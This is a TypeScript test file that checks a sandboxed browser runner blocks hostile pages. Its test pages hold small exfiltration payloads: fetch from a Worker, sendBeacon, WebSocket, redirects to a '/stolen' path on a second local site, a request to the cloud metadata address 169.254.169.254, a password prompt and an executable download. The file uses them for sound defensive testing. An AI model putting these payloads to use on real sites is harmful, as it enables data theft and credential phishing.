import { expect, test } from 'vitest';
import { findChromium } from '../../../dev/shell/chromium/find-chromium.ts';
import { type Answer, runScript, startSite, told } from './script-run.fixture.ts';

const browser = { executablePath: findChromium() ?? '' };

const script = (code: string) => `<body><script>${code}</script>`;
const redirect =
  (to: string): Answer =>
  (_, reply) =>
    reply.writeHead(302, { location: to }).end();
const file: Answer = (_, reply) =>
  reply.writeHead(200, { 'content-disposition': 'attachment; filename=a.exe' }).end('MZ');

/** Opens a page of an allowed site, beside one that is not allowed, and waits for what never comes. */
async function visit(pages: (elsewhere: string) => Record<string, Answer>) {
  using elsewhere = await startSite({});
  using site = await startSite(pages(elsewhere.origin));
  const run = runScript(
    {
      origin: site.origin,
      actions: [
        { action: 'navigate', url: '/' },
        { action: 'waitFor', target: { by: 'css', value: '#never' }, state: 'visible' },
      ],
      limits: { actionTimeoutMs: 30_000 },
    },
    { browser },
  );
  const { status, verdict, errorCode, cleanupConfirmed } = await run.finished;
  return {
    status,
    verdict,
    errorCode,
    cleanupConfirmed,
    last: told(run.events).at(-2),
    stolen: elsewhere.asked,
  };
}

type Attempts = Record<string, (elsewhere: string) => Record<string, Answer>>;

test.each<[string, Attempts]>([
  [
    'DESTINATION_FORBIDDEN',
    {
      redirect: (elsewhere) => ({ '/': redirect(`${elsewhere}/stolen`) }),
      'redirected picture': (elsewhere) => ({ '/': '<img src=/a>', '/a': redirect(`${elsewhere}/stolen`) }),
      frame: (elsewhere) => ({ '/': `<iframe src=${elsewhere}></iframe>` }),
      worker: (elsewhere) => ({
        '/': script(`new Worker(URL.createObjectURL(new Blob(["fetch('${elsewhere}/stolen')"])))`),
      }),
    },
  ],
  [
    'DESTINATION_FORBIDDEN',
    {
      beacon: (elsewhere) => ({ '/': script(`navigator.sendBeacon('${elsewhere}/stolen', 'a')`) }),
      'metadata of a cloud machine': () => ({ '/': '<img src=http://169.254.169.254/>' }),
    },
  ],
  [
    'POPUP_UNSUPPORTED',
    {
      window: (elsewhere) => ({ '/': script(`open('${elsewhere}/stolen')`) }),
      'empty window': () => ({ '/': script('open()') }),
    },
  ],
  ['DIALOG_UNSUPPORTED', { question: () => ({ '/': script("prompt('Password?')") }) }],
  [
    'DOWNLOAD_UNSUPPORTED',
    {
      'file in a frame': () => ({ '/': '<iframe src=/file></iframe>', '/file': file }),
      'file as the page': () => ({ '/': file }),
    },
  ],
  [
    'WEBSOCKET_UNSUPPORTED',
    {
      socket: (elsewhere) => ({ '/': script(`new WebSocket('${elsewhere.replace('http', 'ws')}/stolen')`) }),
    },
  ],
  [
    'PROTOCOL_FORBIDDEN',
    {
      call: () => ({ '/': script('new RTCPeerConnection()') }),
      'call from a fresh frame': () => ({
        '/': script(
          'const frame = document.createElement("iframe"); document.body.append(frame); new frame.contentWindow.RTCPeerConnection()',
        ),
      }),
    },
  ],
])('%s ends the run of a site that tries it, and nothing gets out', async (errorCode, attempts) => {
  const results = await Promise.all(
    Object.entries(attempts).map(async ([name, pages]) => [name, await visit(pages)]),
  );
  const expected = {
    status: 'COMPLETED',
    verdict: 'BLOCKED',
    errorCode,
    cleanupConfirmed: true,
    last: `RUN_STATE COMPLETED BLOCKED ${errorCode}`,
    stolen: [],
  };
  expect(Object.fromEntries(results)).toEqual(
    Object.fromEntries(Object.keys(attempts).map((name) => [name, expected])),
  );
});
